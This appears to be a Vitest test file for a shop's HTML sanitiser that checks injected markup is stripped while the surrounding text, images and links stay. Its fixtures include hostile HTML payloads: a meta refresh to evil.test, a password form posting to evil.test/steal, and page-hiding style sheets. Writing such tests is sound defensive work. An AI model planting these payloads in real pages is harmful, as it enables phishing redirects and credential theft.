// @vitest-environment jsdom
// DOMPurify walks the tree in ways happy-dom gets wrong (it skips the node after a removed one).
import { describe, expect, it } from 'vitest'
import { richText } from './richText.ts'

/** The sanitised markup as the page would hold it. */
function shown(html: string): HTMLElement {
  // Parsing the result in a detached element lets the tests query real nodes instead of matching
  // strings.
  const box = document.createElement('div')
  box.innerHTML = richText(html)
  return box
}

describe('shop HTML', () => {
  // Each fragment is placed between two paragraphs, so removing it must not take its neighbours
  // along.
  it.each([
    ['a refresh to another site', '<meta http-equiv="refresh" content="0;url=https://evil.test/">'],
    [
      'a form posting elsewhere',
      '<form action="https://evil.test/steal" method="post"><input name="pw" type="password"></form>',
    ],
    ['a style sheet for the whole app', '<style>body { display: none }</style>'],
    ['a style sheet inside a drawing', '<svg><style>body { display: none }</style></svg>'],
  ])('drops %s and keeps the text around it', (_, attack) => {
    const box = shown(`<div><p>香醇</p>${attack}<p>回甘</p></div>`)
    expect(box.querySelectorAll('meta, form, style')).toHaveLength(0)
    // A removed style sheet must lose its rules too; left behind as text, they would be displayed
    // to the reader.
    expect(box.textContent).not.toContain('display')
    expect(box.textContent).toContain('香醇')
    expect(box.textContent).toContain('回甘')
  })

  // The `loading` attribute is written into the markup after sanitising, and the link keeps its
  // `href` because the sanitiser hook accepts web addresses.
  it('keeps pictures, loaded as they scroll into view, and web links', () => {
    const box = shown('<div><p><img src="upload/d.jpg"><a href="https://shop.test/story">故事</a></p></div>')
    expect(box.querySelector('img')?.getAttribute('loading')).toBe('lazy')
    expect(box.querySelector('a')?.getAttribute('href')).toBe('https://shop.test/story')
  })
})
